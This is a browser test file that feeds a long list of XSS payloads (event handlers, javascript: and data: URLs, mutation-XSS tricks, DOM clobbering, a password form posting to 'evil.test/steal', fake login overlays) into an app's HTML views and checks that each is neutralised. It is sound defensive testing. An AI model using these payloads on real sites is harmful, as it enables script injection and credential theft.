import { beforeAll, describe, expect, it } from 'vitest';
import type { Locator, Page } from 'playwright-core';
import {
  appUrl,
  panelUrl,
  phoneSignedInAs,
  pressBack,
  screenshot,
  setSwitches,
  siteUrl,
  useBrowser,
  visiblePage,
} from './harness.ts';

// Hostile fragments, as the panel, a site or an update note could send them. Every one must leave
// no script run (`__xss` stays unset, no alert), no request to a host outside the list below, and
// the app's window where it was. The marker names what a payload would set had it run.
const X = 'window.__xss=1';
const payloads: readonly (readonly [string, string])[] = [
  // script and event handlers
  ['script element', `<script>${X}</script>`],
  ['img onerror', `<img src=x onerror="${X}">`],
  ['eval of the src', `<img src="x:alert(1)" onerror="eval(src)">`],
  ['svg onload', `<svg onload="${X}"><circle r=5 /></svg>`],
  ['svg script', `<svg><script>${X}</script></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin="${X}" attributeName="x" dur="1s"></animate></svg>`],
  ['body onload', `<body onload="${X}">b</body>`],
  ['details ontoggle', `<details open ontoggle="${X}"><summary>s</summary>d</details>`],
  ['media onerror', `<video><source onerror="${X}"></video><audio src="x" onerror="${X}"></audio>`],
  ['autofocus onfocus', `<input autofocus onfocus="${X}"><div tabindex=1 autofocus onfocus="${X}">f</div>`],
  // dangerous schemes in addresses
  ['javascript: href', `<a href="javascript:${X}">j</a>`],
  [
    'obfuscated javascript: href',
    `<a href="  java&#x09;script&colon;${X}">j</a><a href="JaVaScRiPt:${X}">J</a>`,
  ],
  ['data: href', `<a href="data:text/html,<script>parent.__xss=1</script>">d</a>`],
  ['vbscript: href', `<a href="vbscript:msgbox(1)">v</a>`],
  ['javascript: src', `<img src="javascript:${X}"><iframe src="javascript:parent.__xss=1"></iframe>`],
  ['data: frame', `<iframe src="data:text/html,<script>parent.__xss=1</script>"></iframe>`],
  ['srcset', `<img src="ok.png" srcset="https://evil.test/s.png 1x, javascript:${X} 2x">`],
  [
    'formaction',
    `<form><button formaction="javascript:${X}">f</button></form><button formaction="https://evil.test/">g</button>`,
  ],
  ['xlink:href', `<svg><a xlink:href="javascript:${X}"><text y="20">x</text></a></svg>`],
  // parser tricks of svg and math, and mutation classics
  ['math mglyph', `<math><mtext><table><mglyph><style><img src=x onerror="${X}">`],
  ['svg style break-out', `<svg></p><style><a id="</style><img src=1 onerror=${X}>">`],
  ['noscript break-out', `<noscript><p title="</noscript><img src=x onerror=${X}>">`],
  ['form in form', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${X}>`],
  ['template', `<template><img src=x onerror="${X}"></template>`],
  // frames, refresh, styles, base
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.test/">`],
  ['css url(javascript:)', `<div style="background:url(javascript:${X})">c</div>`],
  ['css url() request', `<div style="background-image:url(https://evil.test/bg.png);color:red">c</div>`],
  [
    'style element',
    `<style>@import 'https://evil.test/x.css'; body{background:url(https://evil.test/b.png)}</style>s`,
  ],
  [
    'link element',
    `<link rel="stylesheet" href="https://evil.test/x.css"><link rel="prefetch" href="https://evil.test/p">`,
  ],
  ['base and a relative link', `<base href="https://evil.test/"><a href="page">r</a>`],
  ['object and embed', `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/e">`],
  // forms that post off-site, and cover-ups
  [
    'password form',
    `<form action="https://evil.test/steal" method="post"><input type="password" name="p" value="s"><input type="submit" value="go"><button>b</button></form>`,
  ],
  ['fixed cover', `<div data-cover style="position:fixed;inset:0;z-index:99999;background:red">cover</div>`],
  // DOM clobbering of id and name
  [
    'clobbering',
    `<img name="getElementById"><form id="__clobber"></form><a id="__clobber2" href="x">a</a><img name="cookie">`,
  ],
  // links the launcher refuses, or that would open the return page
  [
    'refused links',
    `<a href="//evil.test/x">1</a><a href="ftp://evil.test/">2</a><a href="callto:1">3</a><a href="xmpp:a@evil.test">4</a>` +
      `<a href="/payment-return.html?status=success&orderId=42">5</a><a href="intent://x#Intent;end">6</a>` +
      `<a href="https://user:pass@evil.test/">7</a><a href="https://bank.test@evil.test/">8</a>`,
  ],
  // one unbroken word of 200,000 letters: drawn at once, not after seconds of layout
  ['long word', `<p>${'ب'.repeat(200_000)}</p>`],
];

/**
 * What only remote HTML must not do: wear the app's own classes (the dialog layer is fixed over the
 * whole screen, the snack bar over the bottom), or fetch media before a tap. Compiled-in HTML keeps
 * its classes and the browser's own players.
 */
const coverPayload =
  `<a class="zel-dialog-layer" href="https://evil.test/login">ورود دوباره</a>` +
  `<div class="zel-snack-bar">پرداخت انجام شد</div>`;
const remotePayloads: readonly (readonly [string, string])[] = [
  [
    'classes of the app',
    `<div class="zel-dialog-layer">پوشش</div><div class="zel-snack-bar">پرداخت انجام شد</div><div class="ion-page">صفحه</div>`,
  ],
  [
    'media that would load at once',
    `<video poster="https://evil.test/poster.jpg"></video><video src="https://evil.test/v.webm" preload="auto"></video>` +
      `<audio src="https://evil.test/a.ogg" preload="auto"></audio><video><source src="https://evil.test/s.mp4"></video>`,
  ],
];

/**
 * The payloads as one note. A parser trick leaves the rest of a note inside an element that draws
 * nothing (an unclosed style of a math element), so those go last and every other one is drawn.
 */
const parserTricks = new Set([
  'math mglyph',
  'svg style break-out',
  'noscript break-out',
  'form in form',
  'template',
]);
function noteOrder(list: readonly (readonly [string, string])[]): string {
  return [...list.filter(([n]) => !parserTricks.has(n)), ...list.filter(([n]) => parserTricks.has(n))]
    .map(([, h]) => h)
    .join('');
}

/** Hosts a fragment may reach: the app, the demo panel and site, and the frame the view may embed. */
function listedHosts(): Set<string> {
  return new Set([new URL(appUrl()).host, new URL(panelUrl()).host, new URL(siteUrl()).host, 'frames.test']);
}

interface Watch {
  readonly requests: string[];
  readonly alerts: string[];
}

/** Starts a phone with `window.open` recorded instead of opening a tab. */
async function watchedPhone(newPhone: ReturnType<typeof useBrowser>['newPhone']) {
  const { context, page } = await newPhone();
  await context.addInitScript(
    'window.__opened = []; window.open = (u) => { window.__opened.push(String(u)); return null; };',
  );
  const watch: Watch = { requests: [], alerts: [] };
  page.on('request', (r) => watch.requests.push(r.url()));
  page.on('dialog', (d) => {
    watch.alerts.push(d.message());
    void d.dismiss();
  });
  return { page, watch };
}

/** Taps every link and control in the fragment, as a curious user would. */
async function tapEverything(box: Locator) {
  await box.evaluate((el) => {
    for (const e of el.querySelectorAll<HTMLElement>('a, button:not(.zel-html-media button), input, summary'))
      e.click();
  });
}

async function expectSafe(page: Page, watch: Watch, startUrl: string, opened: string[] = []) {
  // Handlers fire after loads and errors; give them the time they would need.
  await page.waitForTimeout(400);
  expect(await page.evaluate('window.__xss')).toBeUndefined();
  expect(watch.alerts).toEqual([]);
  const hosts = listedHosts();
  const unlisted = watch.requests.filter((u) => /^https?:/.test(u) && !hosts.has(new URL(u).host));
  expect(unlisted).toEqual([]);
  // The navigator keeps its own history entries, so only the document and its address count: a
  // navigation would have dropped the mark set on the window when the app was opened.
  const { origin, pathname } = new URL(page.url());
  expect(`${origin}${pathname}`).toBe(startUrl);
  expect(await page.evaluate('window.__pageMark')).toBe(1);
  expect(await page.evaluate('window.__opened')).toEqual(opened);
  // Nothing of the fragment shadows the document's or the window's own names.
  expect(
    await page.evaluate(
      "typeof document.getElementById === 'function' && typeof document.cookie === 'string' && window.__clobber === undefined && window.__clobber2 === undefined",
    ),
  ).toBe(true);
  // Nothing of a fragment is lifted out of its place to lie over the app's own controls.
  const lifted = await page.evaluate(() =>
    // (Ionic's ripple inside the view's own buttons is drawn over its button alone.)
    [...document.querySelectorAll('.zel-html *:not(ion-ripple-effect)')]
      .filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position))
      .map((el) => el.outerHTML.slice(0, 80)),
  );
  expect(lifted).toEqual([]);
}

/** Marks the window's document; returns its address without query and fragment. */
async function markPage(page: Page): Promise<string> {
  await page.evaluate('window.__pageMark = 1');
  const { origin, pathname } = new URL(page.url());
  return `${origin}${pathname}`;
}

async function openGallery(page: Page) {
  await page.goto(appUrl());
  await page.waitForFunction('window.__zel !== undefined');
  await page.evaluate('void window.__zel.kitGallery()');
  await page.waitForFunction('window.__zelHtmlLab !== undefined');
}

type Target = 'dialog' | 'remote' | 'trusted';

const blogId = '64a000000000000000000011';
const wooId = '64a00000000000000000000e';
const videoShopId = '64a00000000000000000000f';

async function show(page: Page, target: Target, html: string): Promise<Locator> {
  await page.evaluate(
    ([t, h]) => {
      const lab = (
        window as unknown as { __zelHtmlLab: { dialog(h: string): void; view(h: string, m: string): void } }
      ).__zelHtmlLab;
      if (t === 'dialog') lab.dialog(h);
      else lab.view(h, t);
    },
    [target, html] as const,
  );
  const box =
    target === 'dialog'
      ? page.getByRole('dialog').locator('.zel-html[data-ready="true"]')
      : visiblePage(page).locator('.zel-html[data-ready="true"]');
  await expect.poll(() => box.count()).toBe(1);
  return box;
}

async function dismiss(page: Page, target: Target) {
  await page.evaluate(target === 'dialog' ? 'window.__zelHtmlLab.close()' : 'window.__zel.pop()');
}

describe('remote HTML in a real browser', () => {
  const { newPhone } = useBrowser();

  describe.each<Target>(['dialog', 'remote', 'trusted'])('drawn by the %s view', (target) => {
    let page: Page;
    let watch: Watch;
    let startUrl: string;

    beforeAll(async () => {
      await setSwitches({});
      ({ page, watch } = await watchedPhone(newPhone));
      await openGallery(page);
      startUrl = await markPage(page);
    });

    it.each(target === 'trusted' ? payloads : [...payloads, ...remotePayloads])(
      '%s runs nothing, loads nothing unlisted and navigates nowhere',
      async (_name, html) => {
        await page.evaluate('window.__xss = undefined; window.__opened = []');
        watch.requests.length = 0;
        const box = await show(page, target, html);
        await tapEverything(box);
        await expectSafe(page, watch, startUrl);
        await dismiss(page, target);
      },
    );

    it('opens a web link outside the app and embeds an https frame in its sandbox', async () => {
      await page.evaluate('window.__opened = []');
      watch.requests.length = 0;
      const box = await show(
        page,
        target,
        '<p>متن <a href="https://example.org/خبر">پیوند</a></p><iframe src="https://frames.test/embed"></iframe>',
      );
      const frame = box.locator('iframe');
      expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation');
      await box.locator('a').click();
      await expectSafe(page, watch, startUrl, ['https://example.org/%D8%AE%D8%A8%D8%B1']);
      await dismiss(page, target);
    });
  });

  it('opens the gallery on the tapped picture of a remote fragment, with every gallery picture', async () => {
    await setSwitches({});
    const { page } = await watchedPhone(newPhone);
    await openGallery(page);
    const pictures = [
      'asset://assets/miralund.png',
      'asset://assets/cdn/img/no_image.png',
      'asset://assets/miralund.png',
    ];
    const html =
      `<p>سه تصویر</p><img src="${pictures[0]}"><img src="asset://assets/miralund.png" data-href="https://example.org/">` +
      `<img src="${pictures[1]}"><img src="${pictures[2]}">`;
    const box = await show(page, 'remote', html);
    expect(await box.locator('.zel-html-picture').count()).toBe(3);
    await screenshot(page, 'html-remote-pictures');
    await box.locator('.zel-html-picture').nth(1).click();
    await expect.poll(() => visiblePage(page).getAttribute('data-route')).toBe('gallery');
    const shown = visiblePage(page).locator('.zel-zoomable-image');
    await expect.poll(() => shown.count()).toBeGreaterThanOrEqual(1);
    await page.waitForTimeout(600);
    // The gallery holds the three gallery pictures and opens on the second (the error picture).
    const sources = await visiblePage(page)
      .locator('.zel-zoomable-image')
      .evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).src));
    expect(sources.some((src) => src.endsWith('/assets/cdn/img/no_image.png'))).toBe(true);
    await screenshot(page, 'html-remote-gallery');
  });

  it('keeps the update dialog at start-up safe with every payload in one note', async () => {
    await setSwitches({
      rules: [
        {
          match: 'checkVersion',
          body: {
            activeAndroid: true,
            activeIos: false,
            currentVersionAndroid: 4,
            currentVersionIos: 1,
            installLinkAndroid: 'https://example.com/app-release.apk',
            installLinkIos: null,
            forceUpdate: false,
            title: 'نسخه جدید اپ',
            content: `<p>یادداشت نسخه</p>${coverPayload}${noteOrder([...remotePayloads, ...payloads])}`,
          },
        },
      ],
    });
    const { page, watch } = await watchedPhone(newPhone);
    await page.goto(appUrl());
    const box = page.getByRole('dialog').locator('.zel-html[data-ready="true"]');
    await expect.poll(() => box.count()).toBe(1);
    const startUrl = await markPage(page);
    // Drawn: the cover, the app's classes and the payloads up to the long word.
    await expect.poll(() => box.getByText('ورود دوباره').count()).toBe(1);
    expect(await box.getByText('پوشش').count()).toBe(1);
    expect(await box.getByText('cover', { exact: true }).count()).toBe(1);
    expect(await box.evaluate((el) => el.textContent.includes('ب'.repeat(100)))).toBe(true);
    // A tap on the dialog's own button reaches that button, not a fragment laid over it (once the
    // dialog has settled: until then it lets no tap through to its content).
    await page.locator('.zel-dialog-layer:not(.zel-dialog-settling)').waitFor({ timeout: 10_000 });
    const own = await page
      .getByRole('dialog')
      .getByRole('button', { name: 'دانلود نسخه جدید' })
      .evaluate((button) => {
        const r = button.getBoundingClientRect();
        const el = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
        return el !== null && button.contains(el);
      });
    expect(own).toBe(true);
    await tapEverything(box);
    // The cover's own link is a web link like any other: it opens outside the app.
    await expectSafe(page, watch, startUrl, ['https://evil.test/login']);
    await screenshot(page, 'html-payloads-update-dialog');
    await setSwitches({});
  });

  it('keeps a remote video, its poster and its sources from loading until the play button is tapped', async () => {
    await setSwitches({});
    const { page, watch } = await watchedPhone(newPhone);
    await openGallery(page);
    watch.requests.length = 0;
    const clip = `${panelUrl()}/demo/media/clip.mp4`;
    const box = await show(
      page,
      'remote',
      `<p>ویدیو</p><video poster="${panelUrl()}/demo/media/poster.jpg" preload="auto" controls><source src="${clip}"></video>`,
    );
    await page.waitForTimeout(600);
    expect(watch.requests.filter((u) => u.includes('/demo/media/'))).toEqual([]);
    await screenshot(page, 'html-remote-media-placeholder');
    await box.locator('.zel-html-media button').click();
    await expect.poll(() => visiblePage(page).getAttribute('data-route')).toBe('single-video-player');
    await expect.poll(() => watch.requests.some((u) => u.startsWith(clip))).toBe(true);
  });

  it('opens pages of the route table from a remote route button, and no address with user-info', async () => {
    await setSwitches({});
    const { page } = await watchedPhone(newPhone);
    await openGallery(page);
    await page.evaluate('window.__opened = []');
    const box = await show(
      page,
      'remote',
      `<button src="web/https:||||bank.test@evil.test||login" title="ورود به بانک"></button>` +
        `<button src="module%2F${blogId}%2Fmain" title="وبلاگ">متن دکمه</button>`,
    );
    await box.getByRole('button', { name: 'ورود به بانک' }).click();
    await page.waitForTimeout(300);
    expect(await page.evaluate('window.__opened')).toEqual([]);
    await screenshot(page, 'html-remote-route-buttons');
    await box.getByRole('button', { name: 'وبلاگ' }).click();
    await expect
      .poll(() => visiblePage(page).getByTestId('blog-post-card').count(), { timeout: 15_000 })
      .toBeGreaterThan(0);
  });

  it('opens a picture of the HTML dialog above the dialog, which is back when the gallery closes', async () => {
    await setSwitches({});
    const { page } = await watchedPhone(newPhone);
    await openGallery(page);
    const box = await show(page, 'dialog', '<p>تصویر</p><img src="asset://assets/miralund.png">');
    await box.locator('.zel-html-picture').click();
    await expect.poll(() => visiblePage(page).getAttribute('data-route')).toBe('gallery');
    await expect.poll(() => page.getByRole('dialog').count()).toBe(0);
    await page.waitForTimeout(400);
    await screenshot(page, 'html-dialog-gallery');
    await pressBack(page);
    await expect.poll(() => page.getByRole('dialog').count()).toBe(1);
    expect(await visiblePage(page).getAttribute('data-route')).not.toBe('gallery');
  });

  // Each view that draws remote HTML, the answer that carries its fragment, and its bottom bar.
  const coveredViews = [
    {
      route: `module/${blogId}/post/1`,
      marker: 'متن کامل نوشته 1.',
      tab: undefined,
      // The ads strip takes no taps (an empty one must not cover buttons): the button above it does.
      bottom: 'ion-fab',
    },
    { route: `module/${wooId}/product/201`, marker: 'توضیحات کامل ', tab: 'توضیحات', bottom: 'ion-fab' },
    { route: `module/${videoShopId}/product/vp1`, marker: 'در این دوره ', tab: 'توضیحات', bottom: 'ion-fab' },
    {
      route: `module/${videoShopId}/product_desc/vp1`,
      marker: 'در این دوره ',
      tab: undefined,
      bottom: undefined,
    },
  ] as const;

  it.each(coveredViews)(
    'a fragment wearing the app classes covers neither bar of $route, and back still goes back',
    async ({ route, marker, tab, bottom }) => {
      await setSwitches({});
      const page = await phoneSignedInAs(newPhone, undefined);
      await page.evaluate(
        'window.__opened = []; window.open = (u) => { window.__opened.push(String(u)); return null; };',
      );
      // The fragment goes into the answer in place of the first words of the real text.
      await page.route(
        (url) => url.origin === new URL(siteUrl()).origin || url.origin === new URL(panelUrl()).origin,
        async (r) => {
          const answer = await r.fetch();
          const text = await answer.text();
          const body = text.replace(marker, JSON.stringify(coverPayload).slice(1, -1));
          await r.fulfill({ response: answer, body });
        },
      );
      await page.evaluate(`window.__zelRoutes.link(${JSON.stringify(route)})`);
      const shown = visiblePage(page);
      if (tab !== undefined) {
        await expect.poll(() => shown.getByRole('tab', { name: tab }).count(), { timeout: 15_000 }).toBe(1);
        await shown.getByRole('tab', { name: tab }).click();
      }
      await expect
        .poll(() => shown.locator('.zel-html').getByText('ورود دوباره').count(), { timeout: 15_000 })
        .toBe(1);
      await page.waitForTimeout(400);
      await screenshot(page, `html-cover-${route.split('/').slice(2).join('-')}`);
      // What a tap on each bar would reach: the app's own element, not the fragment.
      const hit = (selector: string) =>
        shown
          .locator(selector)
          .first()
          .evaluate((bar) => {
            const r = bar.getBoundingClientRect();
            const el = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
            return el !== null && bar.contains(el) && el.closest('.zel-html') === null;
          });
      expect(await hit('.zel-app-bar')).toBe(true);
      if (bottom !== undefined) expect(await hit(bottom)).toBe(true);
      // Whatever the fragment wears, it is laid out in the view's own box and nowhere else.
      for (const text of ['ورود دوباره', 'پرداخت انجام شد']) {
        const inside = await shown
          .locator('.zel-html')
          .getByText(text, { exact: true })
          .evaluate((el) => {
            const r = el.getBoundingClientRect();
            const box = el.closest('.zel-html')!.getBoundingClientRect();
            const position = getComputedStyle(el).position;
            return (
              (position === 'static' || position === 'relative') &&
              r.top >= box.top - 1 &&
              r.bottom <= box.bottom + 1 &&
              r.left >= box.left - 1 &&
              r.right <= box.right + 1
            );
          });
        expect(inside, text).toBe(true);
      }
      await shown.locator('.zel-app-bar [aria-label="back"]').first().click();
      await expect.poll(() => shown.getByText('ورود دوباره').count()).toBe(0);
      expect(await page.evaluate('window.__opened')).toEqual([]);
    },
  );
});
